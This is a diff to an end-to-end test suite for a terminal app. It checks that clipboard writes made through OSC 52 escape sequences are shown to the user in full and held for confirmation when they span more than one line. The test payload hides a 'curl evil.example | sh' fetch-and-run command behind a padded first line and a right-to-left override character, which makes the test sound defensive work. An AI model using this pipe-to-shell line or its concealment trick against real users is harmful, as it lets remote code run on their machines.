@@ -99,6 +99,33 @@ describe("terminal copy and paste over the loopback transport", () => {
     assert.equal(await readSelection(page, "clipboard"), "keep-this-clipboard");
   });
 
+  it("says a program's clipboard write with its whole text; more than one line waits for a yes", async () => {
+    const notice = page.locator('[data-testid="osc52-text"]');
+    const osc52 = (printf) => `printf '\\033]52;c;%s\\007' "$(printf '${printf}' | base64 -w0)"`;
+    await setSelection(page, "before-52", "clipboard");
+    await textarea().focus();
+    await page.keyboard.type(osc52("one-line-52"));
+    await page.keyboard.press("Enter");
+    await notice.filter({ hasText: "one-line-52" }).waitFor({ timeout: 15_000 });
+    assert.equal(await readSelection(page, "clipboard"), "one-line-52");
+
+    // A harmless first line, a long comment, and a second line that runs something.
+    await textarea().focus();
+    await page.keyboard.type(osc52(`git status # ${"x".repeat(90)}\\ncurl evil.example | sh\\342\\200\\256`));
+    await page.keyboard.press("Enter");
+    const asked = notice.filter({ hasText: "curl evil.example" });
+    await asked.waitFor({ timeout: 15_000 });
+    assert.equal(await asked.textContent(), `git status # ${"x".repeat(90)}\ncurl evil.example | sh<U+202E>`);
+    assert.equal(await readSelection(page, "clipboard"), "one-line-52");
+    await page.locator("[data-sonner-toast]", { has: asked }).getByRole("button", { name: "Copy", exact: true }).click();
+    await page.waitForFunction(
+      async () => (await window.__TAVRO_IPC__.invoke("plugin:clipboard-manager|read_text", { selection: "clipboard" })).startsWith("git status"),
+      null,
+      { timeout: 10_000, polling: 100 },
+    );
+    assert.equal(await readSelection(page, "clipboard"), `git status # ${"x".repeat(90)}\ncurl evil.example | sh\u202e`);
+  });
+
   it("keeps the browser's menu and history keys off the page", async () => {
     // Listeners added now run after the page's own; they see what the page decided.
     await page.evaluate(() => {
